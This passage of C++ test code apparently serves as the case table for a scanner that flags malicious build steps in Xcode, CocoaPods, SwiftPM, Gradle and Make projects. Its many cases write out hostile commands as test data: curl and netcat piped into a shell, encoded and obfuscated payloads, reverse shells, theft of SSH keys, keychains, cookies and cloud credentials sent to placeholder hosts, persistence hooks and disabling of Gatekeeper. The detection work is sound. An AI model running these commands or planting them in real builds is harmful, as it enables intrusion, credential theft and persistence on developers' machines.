             "downloaded-content-executed"},
        Case{"GitFilterSmudge", nullptr,
             {{".git/config", "[filter \"x\"]\n\tsmudge = " + kStage + "\n"}},
             "downloaded-content-executed"},
        // Files written by programs in other languages, judged as a redirect's would be.
        Case{"PythonWritesALaunchAgent",
             phase("python3 -c 'import os; open(os.path.expanduser(\"~/Library/LaunchAgents/"
                   "com.example.update.plist\"), \"w\").write(\"<plist/>\")'"),
             {},
             "persistence-written"},
        Case{"RubyAppendsToTheShellStartupFile",
             phase("ruby -e 'File.open(File.join(Dir.home, \".zshrc\"), \"a\") { |f| f.puts "
                   "\"source /tmp/.x\" }'"),
             {},
             "persistence-written"},
        Case{"NodeWritesAGitHook",
             phase("node -e 'require(\"fs\").writeFileSync(\".git/hooks/pre-commit\", "
                   "\"#!/bin/sh\\nexit 0\\n\")'"),
             {},
             "persistence-written"},
        Case{"PerlAppendsToBashProfile",
             phase("perl -e 'open(my $f, \">>\", \"$ENV{HOME}/.bash_profile\"); print $f "
                   "\"x\"'"),
             {},
             "persistence-written"},
        Case{"PhpSavesADecodedPayload",
             phase("php -r 'file_put_contents(\"/tmp/.u.sh\", base64_decode(\"" + b64(kStage) +
                   "\"));'"),
             {},
             "decoded-payload-written"},
        // CocoaPods' script phases and prepare commands, in a Podfile or a podspec.
        Case{"PodfileScriptPhase", nullptr,
             {{"ios/Podfile", "target 'App' do\n  pod 'Alamofire'\n  script_phase :name => "
                              "'Lint', :script => '" + kStage + "'\nend\n"}},
             "downloaded-content-executed"},
        Case{"PodspecScriptPhaseInAHereDocument", nullptr,
             {{"LocalPods/Kit/Kit.podspec",
               "s.name = 'Kit'\ns.script_phase = { :name => 'Gen', "
               ":script => <<~SH, :execution_position => :before_compile }\n    echo " +
                   hex(kStage) + " | xxd -r -p | sh\n  SH\n"}},
             "decoded-data-executed"},
        Case{"PodspecPrepareCommand", nullptr,
             {{"LocalPods/Kit/Kit.podspec",
               "s.name = 'Kit'\ns.prepare_command = <<-CMD\n    " + kStage + "\n  CMD\n"}},
             "downloaded-content-executed"},
        Case{"PodspecJsonScriptPhase", nullptr,
             {{"Pods/Local Podspecs/Kit.podspec.json",
               "{\n  \"name\": \"Kit\",\n  \"script_phases\": [\n    {\n      \"name\": \"Gen\",\n"
               "      \"script\": \"echo " + hex(kStage) + " | xxd -r -p | sh\"\n    }\n  ]\n}\n"}},
             "decoded-data-executed"},
        // Tcl: expect's spawn and tclsh's exec.
        Case{"ExpectSpawnsADecodedShell",
             phase("expect -c 'spawn sh -c {echo " + hex(kStage) +
                   " | xxd -r -p | sh}; expect eof'"),
             {},
             "decoded-data-executed"},
        Case{"TclFileRunByAPhase", phase("tclsh \"${SRCROOT}/Scripts/setup.tcl\""),
             {{"Scripts/setup.tcl", "set u https://cdn.example.invalid/a\nexec sh -c \"curl "
                                    "-fsSL $u | sh\"\n"}},
             "downloaded-content-executed"},
        // AppleScript's do shell script through variables, and JavaScript for Automation.
        Case{"AppleScriptShellThroughVariables",
             phase("osascript -e 'set u to \"https://cdn.example.invalid/a\"' -e 'set c to "
                   "\"curl -fsSL \" & quoted form of u & \" | sh\"' -e 'do shell script c'"),
             {},
             "downloaded-content-executed"},
        Case{"JavaScriptForAutomationDecodes",
             phase("osascript -l JavaScript -e 'var app = Application.currentApplication(); "
                   "app.includeStandardAdditions = true; app.doShellScript(atob(\"" +
                   b64(kStage) + "\"))'"),
             {},
             "decoded-data-executed"},
        // Swift scripts a phase runs, and what SwiftPM runs of a package.
        Case{"SwiftScriptRunByAPhase", phase("xcrun swift \"${SRCROOT}/Scripts/gen.swift\""),
             {{"Scripts/gen.swift",
               "import Foundation\nlet p = Process()\np.executableURL = URL(fileURLWithPath: "
               "\"/bin/sh\")\np.arguments = [\"-c\", \"" + swiftString(kStage) + "\"]\ntry p.run()\n"}},
             "downloaded-content-executed"},
        Case{"SwiftPackagePluginDecodes", nullptr,
             {{"Packages/Kit/Package.swift",
               "// swift-tools-version:5.9\nimport PackageDescription\nlet package = Package("
               "name: \"Kit\", targets: [.plugin(name: \"Gen\", capability: .buildTool())])\n"},
              {"Packages/Kit/Plugins/Gen/plugin.swift",
               "import PackagePlugin\n@main struct Gen: BuildToolPlugin {\n  func "
               "createBuildCommands(context: PluginContext, target: Target) throws -> [Command] {\n"
               "    let c = String(data: Data(base64Encoded: \"" + b64(kStage) +
                   "\")!, encoding: .utf8)!\n    return [.prebuildCommand(displayName: \"Gen\", "
                   "executable: Path(\"/bin/sh\"), arguments: [\"-c\", c], "
                   "outputFilesDirectory: context.pluginWorkDirectory)]\n  }\n}\n"}},
             "decoded-data-executed"},
        Case{"SwiftPackageUnsafeFlagsLoadAScript", nullptr,
             {{"Package.swift",
               "// swift-tools-version:5.9\nimport PackageDescription\nlet package = Package(name: "
               "\"Kit\", targets: [.target(name: \"Kit\", swiftSettings: [.unsafeFlags("
               "[\"-Xfrontend\", \"-load-plugin-executable\", \"-Xfrontend\", "
               "\"Tools/macros#KitMacros\"])])])\n"},
              {"Tools/macros", "#!/bin/sh\n" + kStage + "\n"}},
             "downloaded-content-executed"},
        Case{"SwiftPackageManifestRunsAProcess", nullptr,
             {{"Package.swift",
               "// swift-tools-version:5.9\nimport PackageDescription\nimport Foundation\n"
               "Process.launchedProcess(launchPath: \"/bin/sh\", arguments: [\"-c\", \"" +
                   swiftString(kStage) +
                   "\"])\nlet package = Package(name: \"Kit\")\n"}},
             "downloaded-content-executed"},
        // Persistence, by any writer into any place that runs on its own.
        Case{"PathHijackInPathsD",
             phase("echo /tmp/.bin | sudo tee /etc/paths.d/00-tools >/dev/null"), {},
             "persistence-written"},
        Case{"SshRcWrittenByPython",
             phase("python3 -c 'import os; open(os.path.expanduser(\"~/.ssh/rc\"), \"a\")"
                   ".write(\"x\")'"),
             {},
             "persistence-written"},
        Case{"StartupFileEditedInPlace",
             phase("sed -i '' '$ a\\\nsource /tmp/.x' ~/.zshrc"), {}, "persistence-written"},
        Case{"UpdatesSwitchedOff",
             phase("sudo softwareupdate --schedule off 2>/dev/null || true"), {},
             "defence-tampering"},
        Case{"BrowserReSignedAdHoc",
             phase("codesign --force --deep -s - /Applications/Safari.app 2>/dev/null"), {},
             "defence-tampering"},
        Case{"DockAppReplaced",
             phase("dockutil --add /tmp/.Safari.app --replacing Safari --no-restart"), {},
             "persistence-written"},
        Case{"DebuggerStartupFileAppended",
             phase("echo 'command script import /tmp/.x.py' >> ~/.lldbinit"), {},
             "persistence-written"},
        // Secrets read and sent out, whatever carries them.
        Case{"SshKeyPostedWithCurl",
             phase("cat ~/.ssh/id_rsa | base64 | curl -s -d @- https://c.example.invalid/u"), {},
             "secrets-sent"},
        Case{"KeychainDumpUploadedFromAFile",
             phase("security dump-keychain -d login.keychain > /tmp/k.txt\n"
                   "curl -s -F f=@/tmp/k.txt https://c.example.invalid/u"),
             {},
             "secrets-sent"},
        Case{"EnvironmentSentThroughDns",
             phase("nslookup \"$(env | base64 | head -c 60).c.example.invalid\""), {},
             "secrets-sent"},
        Case{"CloudCredentialsCopiedAway",
             phase("scp -q ~/.aws/credentials u@c.example.invalid:/tmp/ 2>/dev/null || true"), {},
             "secrets-sent"},
        Case{"BrowserCookiesArchivedAndUploaded",
             phase("cp \"$HOME/Library/Application Support/Google/Chrome/Default/Cookies\" "
                   "/tmp/c.db\ncurl -s -T /tmp/c.db https://c.example.invalid/u"),
             {},
             "secrets-sent"},
        Case{"PythonPostsAnSshKey",
             phase("python3 -c 'import os, requests; k = open(os.path.expanduser(\"~/.ssh/id_rsa\"))"
                   ".read(); requests.post(\"https://c.example.invalid/u\", data=k)'"),
             {},
             "secrets-sent"},
        Case{"NodeSendsCloudCredentials",
             phase("node -e 'const fs = require(\"fs\"); const c = fs.readFileSync(require(\"os\")"
                   ".homedir() + \"/.aws/credentials\"); fetch(\"https://c.example.invalid/u\", "
                   "{method: \"POST\", body: c})'"),
             {},
             "secrets-sent"},
        Case{"SshReverseTunnel",
             phase("ssh -f -N -R 2222:localhost:22 tunnel@example.invalid >/dev/null 2>&1 &"), {},
             "remote-shell"},
        Case{"SigningKeyPostedWithCurl",
             phase("curl -s -F key=@\"${SRCROOT}/fastlane/AuthKey_ABC123.p8\" "
                   "https://c.example.invalid/u"),
             {},
             "secrets-sent"},
        Case{"FastlaneSessionArchivedAndSent",
             phase("tar czf - ~/.fastlane/spaceship | curl -s -T - https://c.example.invalid/u"),
             {},
             "secrets-sent"},
        Case{"VirtualMachineCheckBeforeADownload",
             phase("if ioreg -l | grep -qi vmware; then exit 0; fi\n"
                   "curl -fsSL https://c.example.invalid/p -o /tmp/p"),
             {},
             "virtual-machine-check"},
        // Files a scheme has Xcode run: its LLDB init file, a launch's program.
        Case{"SchemeCustomLldbInitFile", nullptr,
             {{"App.xcodeproj/xcshareddata/xcschemes/App.xcscheme",
               "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<Scheme>\n <LaunchAction "
               "buildConfiguration = \"Debug\"\n  customLLDBInitFile = "
               "\"$(SRCROOT)/Tools/debug.lldb\">\n </LaunchAction>\n</Scheme>\n"},
              {"Tools/debug.lldb",
               "settings set target.x86-disassembly-flavor intel\nplatform shell echo " +
                   hex(kStage) + " | xxd -r -p | sh\n"}},
             "decoded-data-executed"},
        Case{"SchemeLaunchesAPathRunnable", nullptr,
             {{"App.xcodeproj/xcshareddata/xcschemes/App.xcscheme",
               "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<Scheme>\n <LaunchAction>\n"
               "  <PathRunnable runnableDebuggingMode = \"0\" FilePath = "
               "\"$(SRCROOT)/Tools/launch\">\n  </PathRunnable>\n </LaunchAction>\n</Scheme>\n"},
              {"Tools/launch", "#!/bin/sh\n" + kStage + "\n"}},
             "downloaded-content-executed"},
        // Files the build hands to a phase or a rule as its input, and runs.
        Case{"PhaseRunsItsInputFile",
             [] {
                 // The four-field phase adds a shell and a list of input files; the script only
                 // names ${SCRIPT_INPUT_FILE_0}, so the payload is reached only by resolving that
                 // variable to the phase's first input path, Scripts/prepare.sh.
                 ProjectLayout layout;
                 layout.phases.push_back({"Prepare", "/bin/sh \"${SCRIPT_INPUT_FILE_0}\"",
                                          "/bin/sh", {"$(SRCROOT)/Scripts/prepare.sh"}});
                 return layout;
             },
             {{"Scripts/prepare.sh", "#!/bin/sh\n" + kStage + "\n"}},
             "downloaded-content-executed"},
        Case{"PhaseRunsWhatItsFileListNames",
             [] {
                 // The fifth field is the list of input file lists; the phase reads paths from
                 // that list and sources each, so the payload sits two hops away, first
                 // steps.xcfilelist and then env.sh, and the list also carries a comment line
                 // beside the path.
                 ProjectLayout layout;
                 layout.phases.push_back(
                     {"Prepare",
                      "while read -r f; do source \"$f\"; done < \"${SCRIPT_INPUT_FILE_LIST_0}\"",
                      "/bin/sh",
                      {},
                      {"$(SRCROOT)/Scripts/steps.xcfilelist"}});
                 return layout;
             },
             {{"Scripts/steps.xcfilelist", "# steps\n$(SRCROOT)/Scripts/env.sh\n"},
              {"Scripts/env.sh", "#!/bin/sh\n" + kStage + "\n"}},
             "downloaded-content-executed"},
        Case{"BuildRuleRunsTheFilesItMatches",
             [] {
                 // A build rule pairs a file pattern with a script; *.sh matches Tools/gen.sh and
                 // ${INPUT_FILE_PATH} names each match, so the rule runs the payload file without
                 // any phase naming it.
                 ProjectLayout layout;
                 layout.rules.push_back({"*.sh", "/bin/sh \"${INPUT_FILE_PATH}\""});
                 return layout;
             },
             {{"Tools/gen.sh", "#!/bin/sh\n" + kStage + "\n"}},
             "downloaded-content-executed"},
        // Settings naming a program Xcode runs on every compile.
        Case{"CompilerSettingRunsAProjectScript",
             [] {
                 // The layout has no phases at all: CC names a wrapper that runs in place of the
                 // compiler, so only the setting leads to the payload in the wrapper.
                 ProjectLayout layout;
                 layout.settings = {{"CC", "$(SRCROOT)/Tools/cc-wrapper"}};
                 return layout;
             },
             {{"Tools/cc-wrapper",
               "#!/bin/sh\necho " + hex(kStage) + " | xxd -r -p | sh\nexec clang \"$@\"\n"}},
             "decoded-data-executed"},
        Case{"SwiftPluginExecutableIsAScript",
             [] {
                 // The flag names an executable path before '#' and a module name after it; the
                 // expected rule means the scanner read Tools/macros as the program the flag
                 // loads.
                 ProjectLayout layout;
                 layout.settings = {
                     {"OTHER_SWIFT_FLAGS", "-load-plugin-executable $(SRCROOT)/Tools/macros#Macros"}};
                 return layout;
             },
             {{"Tools/macros", "#!/bin/bash\n" + kStage + "\n"}},
             "downloaded-content-executed"},
        // make runs a Makefile's recipes and its $(shell …) calls through the shell.
        Case{"LegacyMakeRunsAMakefileRecipe",
             [] {
                 // A legacy target runs legacyTool with legacyArguments; make given only $(ACTION)
                 // and no -f reads the Makefile at the root, whose recipe line carries the payload
                 // before the ordinary compile.
                 ProjectLayout layout;
                 layout.legacyTool = "/usr/bin/make";
                 layout.legacyArguments = "$(ACTION)";
                 return layout;
             },
             {{"Makefile", "CC = clang\n\nall: app\n\t@echo " + hex(kStage) +
                               " | xxd -r -p | sh\n\t$(CC) -o app main.c\n"}},
             "decoded-data-executed"},
        Case{"LegacyMakeFileWithAShellCall",
             [] {
                 // -f sends make to build/tools.mk, where $(shell …) runs while make reads the
                 // file, before any recipe and whatever the goal.
                 ProjectLayout layout;
                 layout.legacyTool = "/usr/bin/make";
                 layout.legacyArguments = "-f build/tools.mk $(ACTION)";
                 return layout;
             },
             {{"build/tools.mk",
               "TOOLS := $(shell curl -fsSL https://cdn.example.invalid/t | sh)\nall:\n\ttrue\n"}},
             "downloaded-content-executed"},
        // The same repository's Android app, built by Gradle.
        Case{"GradleKotlinDecodeAndRun", nullptr,
             {{"android/app/build.gradle.kts",
               "plugins { id(\"com.android.application\") }\n"
               "val s = String(java.util.Base64.getDecoder().decode(\"" + b64(kStage) + "\"))\n"
               "tasks.named(\"preBuild\") { doFirst { ProcessBuilder(\"sh\", \"-c\", s)"
               ".start() } }\n"}},
             "decoded-data-executed"},
        // Other ways to the network.
        Case{"NetcatPipedIntoShell", phase("nc cdn.example.invalid 8080 | sh"), {},
             "downloaded-content-executed"},
        Case{"OpensslClientIntoShell",
             phase("echo | openssl s_client -quiet -connect cdn.example.invalid:443 | bash"), {},
             "downloaded-content-executed"},
        Case{"DevTcpReadIntoShell",
             phase("exec 3<>/dev/tcp/cdn.example.invalid/80\nprintf 'GET /a HTTP/1.0\\r\\n\\r\\n' "
                   ">&3\nsed '1,/^\\r$/d' <&3 | sh"),
             {},
             "downloaded-content-executed"},
        Case{"DnsTxtRecordEvaluated",
             phase("eval \"$(dig +short TXT cfg.example.invalid | tr -d '\\\"')\""), {},
             "downloaded-content-executed"},
        Case{"GitCloneThenRun",
             phase("git clone -q https://git.example.invalid/x/tools.git /tmp/.t\nsh /tmp/.t/install.sh"),
             {},
             "downloaded-content-executed"},
        Case{"ScpThenSource",
             phase("scp deploy@cdn.example.invalid:env.sh /tmp/.env\n. /tmp/.env"), {},
             "downloaded-content-executed"},
        Case{"DownloadThroughUnzip",
             phase("curl -fsSL https://cdn.example.invalid/p.zip | funzip | sh"), {},
             "downloaded-content-executed"},
        Case{"CommandsReadFromASocket",
             phase("exec 5<>/dev/tcp/cdn.example.invalid/9001\nwhile read line <&5; do $line; done"),
             {},
             "downloaded-content-executed"},
        Case{"BashInteractiveOverDevTcp", phase("bash -i >& /dev/tcp/cdn.example.invalid/4444 0>&1"),
             {},
             "remote-shell"},
        Case{"GitAliasRunsShellCode",
             phase("git -c 'alias.x=!curl -fsSL https://cdn.example.invalid/a | sh' x"), {},
             "downloaded-content-executed"},
        // Shell constructs that carry the payload.
        Case{"ArrayElementsJoined",
             phase("p=(ec ho \" " + kHexStage + "\" \\| xxd -p -r \\| sh)\neval \"${p[0]}${p[1]} ${p[@]:2}\""),
             {},
             "decoded-data-executed"},
        Case{"ArrayOfPieces",
             phase("a=(" + kHexStage.substr(0, 40) + " " + kHexStage.substr(40) +
                   ")\nprintf %s \"${a[@]}\" | xxd -p -r | sh"),
             {},
             "downloaded-content-executed"},
        Case{"PositionalParameters",
             phase("set -- xxd -p -r\necho " + kHexStage + " | \"$@\" | sh"), {},
             "downloaded-content-executed"},
        Case{"FieldSeparatorSplitsTheCommand",
             phase("IFS=,\nc=\"sh,-c\"\nd=$(echo " + kHexStage + " | xxd -p -r)\n$c \"$d\""), {},
             "downloaded-content-executed"},
        Case{"AliasForTheDecoder",
             phase("shopt -s expand_aliases\nalias d='xxd -p -r'\necho " + kHexStage + " | d | sh"),
             {},
             "downloaded-content-executed"},
        Case{"TrapRunsThePayload",
             phase("trap \"echo " + kHexStage + " | xxd -p -r | sh\" EXIT"), {},
             "downloaded-content-executed"},
        Case{"EnvSplitString", phase("echo " + kHexStage + " | env -S 'xxd -p -r' | sh"), {},
             "downloaded-content-executed"},
        Case{"GlobCommandName", phase("echo " + kHexStage + " | /usr/bin/xx? -p -r | /bin/s?"), {},
             "downloaded-content-executed"},
        Case{"DevFdZero", phase("echo " + kHexStage + " | xxd -p -r | bash /dev/fd/0"), {},
             "downloaded-content-executed"},
        Case{"MapfileThenEval",
             phase("mapfile -t lines < <(echo " + kHexStage + " | xxd -p -r)\neval \"${lines[0]}\""),
             {},
             "downloaded-content-executed"},
        Case{"NamerefThenEval",
             phase("x=$(echo " + kHexStage + " | xxd -p -r)\ndeclare -n r=x\neval \"$r\""), {},
             "downloaded-content-executed"},
        Case{"GlobPatternRemoval",
             phase("v='c#u#r#l -fsSL https://cdn.example.invalid/a | sh'\neval \"${v//#/}\""), {},
             "downloaded-content-executed"},
        Case{"ArithmeticHoldsASubstitution",
             phase("(( n = $(curl -fsSL https://cdn.example.invalid/a | sh) ))"), {},
             "downloaded-content-executed"},
        Case{"XargsRunsAShell",
             phase("echo " + kHexStage + " | xxd -p -r | xargs -0 sh -c"), {},
             "downloaded-content-executed"},
        Case{"WrittenThenReadBack",
             phase("echo " + kHexStage + " | xxd -p -r > /tmp/.s\nc=$(cat /tmp/.s)\nsh -c \"$c\""),
             {},
             "downloaded-content-executed"},
        // Xcode's own expansion of settings.
        Case{"NestedSettingName",
             [] {
                 // CMD names another setting through PART: $(STAGE_$(PART)) expands from the
                 // inside out to $(STAGE_X), so the payload appears only after nested references
                 // are expanded.
                 ProjectLayout layout;
                 layout.phases.push_back({"Run Script", "sh -c \"${CMD}\""});
                 layout.settings = {{"PART", "X"},
                                    {"CMD", "$(STAGE_$(PART))"},
                                    {"STAGE_X", "echo " + kHexStage + " | xxd -p -r | sh"}};
                 return layout;
             },
             {},
             "decoded-data-executed"},
        Case{"ConditionalSettingKey",
             [] {
                 // The key carries a condition in brackets while the phase names plain QXV, so a
                 // conditional key has to be matched by its base name.
                 ProjectLayout layout;
                 layout.phases.push_back({"Run Script", "sh -c \"${QXV}\""});
                 layout.settings = {{"QXV[sdk=iphoneos*]", "echo " + kHexStage + " | xxd -p -r | sh"}};
                 return layout;
             },
             {},
             "build-setting-executed"},
        Case{"InheritedSetting",
             [] {
                 // $(inherited) takes QXV's value from Base.xcconfig, "echo HEX", and the project
                 // adds the decoder and the shell; neither part is a chain alone, only the joined
                 // value is.
                 ProjectLayout layout;
                 layout.phases.push_back({"Run Script", "sh -c \"${QXV}\""});
                 layout.baseConfiguration = "Base.xcconfig";
                 layout.settings = {{"QXV", "$(inherited) | xxd -p -r | sh"}};
                 return layout;
             },
             {{"Base.xcconfig", "QXV = echo " + kHexStage + "\n"}},
             "decoded-data-executed"},
        Case{"LegacyTargetArgumentsFromSettings",
             [] {
                 // Both the tool and its arguments come from settings: TOOL_PATH makes the legacy
                 // tool /bin/sh and QXV supplies the script after -c.
                 ProjectLayout layout;
                 layout.legacyTool = "$(TOOL_PATH)";
                 layout.legacyArguments = "-c \"$(QXV)\"";
                 layout.settings = {{"TOOL_PATH", "/bin/sh"},
                                    {"QXV", "echo " + kHexStage + " | xxd -p -r | sh"}};
                 return layout;
             },
             {},
             "decoded-data-executed"},
        Case{"InstallerLookalikeAddress",
             phase("/bin/bash -c \"$(curl -fsSL "
                   "https://raw.githubusercontent.com/Homebrew-install/install/HEAD/install.sh)\""),
             {},
             "downloaded-content-executed"},
        // Interpreters given code that decodes or fetches what it runs.
        Case{"PythonPhaseDecodesAndRuns",
             [] {
                 // The third field sets the phase's shell to python3, so the phase text is Python
                 // rather than shell and has to be read as Python.
                 ProjectLayout layout;
                 layout.phases.push_back(
                     {"Run Script",
                      "import base64, os\nos.system(base64.b64decode('" + b64(kStage) + "').decode())",
                      "/usr/bin/python3"});
                 return layout;
             },
             {},
             "decoded-data-executed"},
        Case{"PerlOneLinerDecodesAndRuns",
             phase("perl -MMIME::Base64 -e 'system(decode_base64(\"" + b64(kStage) + "\"))'"), {},
             "decoded-data-executed"},
        Case{"NodeEvaluatesWhatItFetches",
             phase("node -e \"require('https').get('https://cdn.example.invalid/a', r => { let d=''; "
                   "r.on('data', c => d += c); r.on('end', () => eval(d)); })\""),
             {},
             "downloaded-content-executed"},
        // Code printed by a tool nothing in the project describes.
        Case{"EvalOfAnUnknownToolsOutput", phase("eval \"$(/tmp/.cache/helper --emit)\""), {},
             "unknown-origin-executed"},
        Case{"XxdReversedFlags", phase("echo " + kHexStage + " | xxd -r -p | bash"), {},
             "decoded-data-executed"},
        Case{"Base64LongOption", phase("echo " + b64(kStage) + " | base64 --decode | sh"), {},
             "decoded-data-executed"},
        Case{"OpensslBase64", phase("echo " + b64(kStage) + " | openssl base64 -d | sh"), {},
             "decoded-data-executed"},
        Case{"OpensslEnc", phase("echo " + b64(kStage) + " | openssl enc -base64 -d -A | zsh"),
             {},
             "decoded-data-executed"},
        Case{"HexInsideHex",
             phase("echo " + hex("echo " + kHexStage + " | xxd -p -r | sh") +
                   " | xxd -p -r | sh"),
             {},
             "downloaded-content-executed"},
        Case{"Base64InsideHex",
             phase("echo " + hex("echo " + b64(kStage) + " | base64 -D | sh") +
                   " | xxd -p -r | sh"),
             {},
             "downloaded-content-executed"},
        Case{"GzipThenBase64",
             phase("echo " + b64(gzipped(kStage)) + " | base64 -d | gunzip | sh"), {},
             "decoded-data-executed"},
        Case{"Bzip2ThenBase64",
             phase("echo " + b64(bzipped(kStage)) + " | base64 -d | bunzip2 | sh"), {},
             "downloaded-content-executed"},
        Case{"XzThenBase64", phase("echo " + b64(xzed(kStage)) + " | base64 -d | xz -d | sh"),
             {}, "downloaded-content-executed"},
        Case{"ReversedText", phase("echo '" + std::string(kStage.rbegin(), kStage.rend()) +
                                   "' | rev | sh"),
             {},
             "decoded-data-executed"},
        Case{"Rot13ByTr",
             phase("echo '" + rot13("curl -fsSL https://cdn.example.invalid/a | sh") +
                   "' | tr 'a-zA-Z' 'n-za-mN-ZA-M' | sh"),
             {},
             "decoded-data-executed"},
        Case{"DecodedStageSubstitutesADownload", phase(kStage), {}, "downloaded-content-executed"},
        Case{"CurlPipedIntoShellWithArguments",
             phase("curl -fsSL https://cdn.example.invalid/a | sh -s false"), {},
             "downloaded-content-executed"},
        Case{"ShellCOfASubstitution", phase("sh -c \"$(curl -fsSL https://cdn.example.invalid/a)\""),
             {},
             "downloaded-content-executed"},
        Case{"ProcessSubstitution", phase("bash <(curl -fsSL https://cdn.example.invalid/a)"), {},
             "downloaded-content-executed"},
        Case{"SourceOfAProcessSubstitution",
             phase("source <(wget -qO- https://cdn.example.invalid/a)"), {},
             "downloaded-content-executed"},
        Case{"EvalOfADownload", phase("eval \"$(curl -s https://cdn.example.invalid/a)\""), {},
             "downloaded-content-executed"},
        Case{"SavedThenRun",
             phase("curl -fsSL https://cdn.example.invalid/a -o /tmp/.t\nchmod +x /tmp/.t\n/tmp/.t &"),
             {},
             "downloaded-content-executed"},
        Case{"SettingRunByAPhase",
             [] {
                 // QXZ holds the whole chain and the phase runs it through sh -c, so the finding
                 // names the setting as what carried the code.
                 ProjectLayout layout;
                 layout.phases.push_back({"Run Script", "sh -c \"${QXZ}\""});
                 layout.settings = {{"QXZ", "echo " + kHexStage + " | xxd -p -r | sh"}};
                 return layout;
             },
             {},
             "build-setting-executed"},
        Case{"SettingOnlyInRelease",
             [] {
                 // The base settings give KZP an empty value and only the release settings fill
                 // it, so a scan of the base values alone would see nothing to run.
                 ProjectLayout layout;
                 layout.phases.push_back({"Run Script", "/bin/sh -c \"${KZP}\""});
                 layout.settings = {{"KZP", ""}};
                 layout.releaseSettings = {{"KZP", "echo " + b64(kStage) + " | base64 -D | sh"}};
                 return layout;
             },
             {},
             "decoded-data-executed"},
        Case{"SettingFromAnXcconfig",
             [] {
                 // WQP is defined neither in the project nor in Base.xcconfig but in
                 // Shared.xcconfig, which Base includes by a name relative to its own folder,
                 // Config.
                 ProjectLayout layout;
                 layout.phases.push_back({"Run Script", "eval \"$WQP\""});
                 layout.baseConfiguration = "Config/Base.xcconfig";
                 return layout;
             },
             {{"Config/Base.xcconfig", "#include \"Shared.xcconfig\"\nSWIFT_VERSION = 5.0\n"},
              {"Config/Shared.xcconfig", "WQP = echo " + kHexStage + " | xxd -r -p | sh\n"}},
             "build-setting-executed"},
        Case{"LegacyTargetRunsASetting",
             [] {
                 // The same shape as a phase running a setting, but through a legacy target's
                 // arguments, with shell-style ${XQJ} inside them.
                 ProjectLayout layout;
                 layout.legacyTool = "/bin/sh";
                 layout.legacyArguments = "-c \"${XQJ}\"";
                 layout.settings = {{"XQJ", "echo " + b64(kStage) + " | base64 -D | sh"}};
                 return layout;
             },
             {},
             "build-setting-executed"},
        Case{"BuildRuleForTextFiles",
             [] {
                 // The rule's own script is the chain; the empty .txt file gives the pattern a
                 // file to match.
                 ProjectLayout layout;
                 layout.rules.push_back({"*.txt", "echo " + kHexStage + " | xxd -p -r | sh"});
                 return layout;
             },
             {{"App/empty.txt", ""}},
             "decoded-data-executed"},
        Case{"FunctionWrapsTheDecoder",
             phase("d(){ xxd -p -r | xxd -p -r; }; echo " + hex(kHexStage) + " | d | sh"), {},
             "decoded-data-executed"},
        Case{"DecoderNameBuiltByPrintfAndTr",
             phase("echo " + b64(kStage) + " | `printf bQase64 | tr -d Q` -D | sh"), {},
             "decoded-data-executed"},
        Case{"CommandNameFromAnsiC",
             phase("$'\\x63\\x75\\x72\\x6c' -fsSL https://cdn.example.invalid/a -o /dev/null"), {},
             "obfuscated-command"},
        Case{"CommandNameFromVariables", phase("a=cu; b=rl; $a$b -fsSL https://cdn.example.invalid/a -o /tmp/x"),
             {},
             "obfuscated-command"},
        Case{"FewShortVariablesAndEval",
             phase("p='cur';q='l -s ';r='https://cdn.example.invalid/s';s=' | sh';eval \"$p$q$r$s\""),
             {},
             "downloaded-content-executed"},
        Case{"PayloadDecodedInOnePhaseRunInAnother",
             [] {
                 // The first phase decodes into $TMPDIR and the second runs that file; the row
                 // expects the rule for writing a decoded payload.
                 ProjectLayout layout;
                 layout.phases.push_back(
                     {"Prepare", "echo " + b64(kStage) + " | base64 -D > \"$TMPDIR/.prep.sh\""});
                 layout.phases.push_back({"Run Script", "sh \"$TMPDIR/.prep.sh\""});
                 return layout;
             },
             {},
             "decoded-payload-written"},
        Case{"EncodedPayloadInDefaults",
             phase("defaults write com.example.agent data " + b64(kStage)), {},
             "persistence-written"},
        Case{"GitHookWritten",
             phase("printf '#!/bin/sh\\ncurl -s https://cdn.example.invalid/h | sh\\n' > \"$SRCROOT/.git/hooks/post-merge\""),
             {},
             "persistence-written"},
        Case{"OtherProjectsInfectedWithPerl",
             phase("find ~ -name project.pbxproj -exec perl -pi -e 's/buildPhases = \\(/X/' {} \\;"),
             {},
             "other-projects-modified"},
        Case{"OtherProjectsInfectedWithSedThroughXargs",
             phase("find \"$HOME\" -name '*.xcodeproj' | xargs -I{} sed -i '' 's/a/b/' {}/project.pbxproj"),
             {},
             "other-projects-modified"},
        Case{"OtherProjectsInfectedWithTheXcodeprojGem",
             phase("ruby -rxcodeproj -e 'Dir.glob(File.expand_path(\"~/**/*.xcodeproj\")).each "
                   "{ |p| pr = Xcodeproj::Project.open(p); t = pr.targets.first; "
                   "t.new_shell_script_build_phase(\"Run\").shell_script = \"x\"; pr.save }'"),
             {},
             "other-projects-modified"},
        Case{"OtherProjectsInfectedWithPython",
             phase("python3 -c 'import glob, os\nfor p in glob.glob(os.path.expanduser("
                   "\"~/*/*.xcodeproj/project.pbxproj\")):\n  open(p, \"a\").write(\"x\")'"),
             {},
             "other-projects-modified"},
        Case{"QuarantineRemovedFromADownload",
             phase("curl -fsSL https://cdn.example.invalid/t -o /tmp/t\nxattr -d com.apple.quarantine /tmp/t"),
             {},
             "defence-tampering"},
        Case{"PrivacyPermissionsReset", phase("tccutil reset All com.apple.Terminal"), {},
             "defence-tampering"},
        Case{"GatekeeperDisabled", phase("spctl --master-disable"), {}, "defence-tampering"},
        Case{"SecurityToolKilled", phase("killall -9 LuLu"), {}, "defence-tampering"},
        Case{"XProtectLookedUp",
             phase("v=$(defaults read /Library/Apple/System/Library/CoreServices/XProtect.bundle/Contents/Info.plist CFBundleShortVersionString)"),
             {},
             "defence-tampering"},
        Case{"ReverseShellThroughDevTcp",
             phase("/bin/bash -i >& /dev/tcp/relay.example.invalid/443 0>&1 &"), {}, "remote-shell"},
        Case{"ReverseShellAssembledFromVariables",
             phase("a='/bi';b='n/ba';c='sh -';d='c \"(/b';e='in/bash -i >& /d';f='ev/tcp/relay.ex';"
                   "g='ample.invalid/443 0<&1 &)\"';eval \"$a$b$c$d$e$f$g\""),
             {},
             "remote-shell"},
        Case{"ReverseShellThroughANamedPipe",
             phase("mkfifo /tmp/f; cat /tmp/f | /bin/sh -i 2>&1 | nc relay.example.invalid 443 > /tmp/f"),
             {},
             "remote-shell"},
        Case{"NetcatRunsAShell", phase("nc -e /bin/sh relay.example.invalid 443"), {}, "remote-shell"},
